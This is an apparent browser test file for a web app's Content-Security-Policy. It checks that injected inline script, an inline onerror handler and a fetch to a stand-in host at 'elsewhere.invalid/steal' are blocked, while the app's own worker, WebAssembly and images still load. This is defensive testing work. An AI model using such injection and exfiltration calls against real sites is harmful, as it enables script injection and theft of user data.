// The built app's Content-Security-Policy: injected script does not run and cannot send anything away,
// while everything the app itself loads (its database worker and WebAssembly among them) keeps working.
import { afterAll, beforeAll, expect, it } from "vitest";
import { openApp, openSession, type AppSession } from "./driver";

let s: AppSession;
const violations: string[] = [];

beforeAll(async () => {
  s = await openSession();
  s.page.on("console", (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
  });
  await openApp(s);
});
afterAll(async () => s?.close());

it("blocks inline script, inline handlers and connections to other places", async () => {
  const { page } = s;
  await expect(
    page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content"),
  ).resolves.toMatch(/script-src 'self' 'wasm-unsafe-eval'/);
  const ran = await page.evaluate(async () => {
    const w = window as unknown as { __inline?: number; __handler?: number };
    const script = document.createElement("script");
    script.textContent = "window.__inline = 1";
    document.head.append(script);
    const img = document.createElement("img");
    img.setAttribute("onerror", "window.__handler = 1");
    // Listened for after the inline handler was set, so it runs after the handler would have.
    const failed = new Promise((r) => img.addEventListener("error", r, { once: true }));
    img.src = "data:,";
    document.body.append(img);
    const sent = await fetch("https://elsewhere.invalid/steal", { mode: "no-cors" }).then(
      () => true,
      () => false,
    );
    await failed;
    img.remove();
    return { inline: w.__inline ?? 0, handler: w.__handler ?? 0, sent };
  });
  expect(ran).toEqual({ inline: 0, handler: 0, sent: false });
});

it("lets the app load what it needs: nothing of its own is refused", async () => {
  const { page } = s;
  violations.length = 0;
  await page.reload();
  await page.getByTestId("tab-scaffold").waitFor();
  await page.getByRole("tab", { name: "轨迹" }).tap();
  await page.getByRole("tab", { name: "商城" }).tap();
  await page.getByTestId("store-page").getByTestId("goods-card").first().tap();
  // The goods page shows its description through the HTML sanitiser, and its pictures.
  const goods = page.getByTestId("goods-page");
  await goods.getByTestId("html-span").locator("p").first().waitFor();
  await expect
    .poll(
      () =>
        goods
          .locator('[data-testid="network-image"]:is([data-state="loading"], [data-state="decoding"])')
          .count(),
      { timeout: 5000 },
    )
    .toBe(0);
  expect(violations).toEqual([]);
});
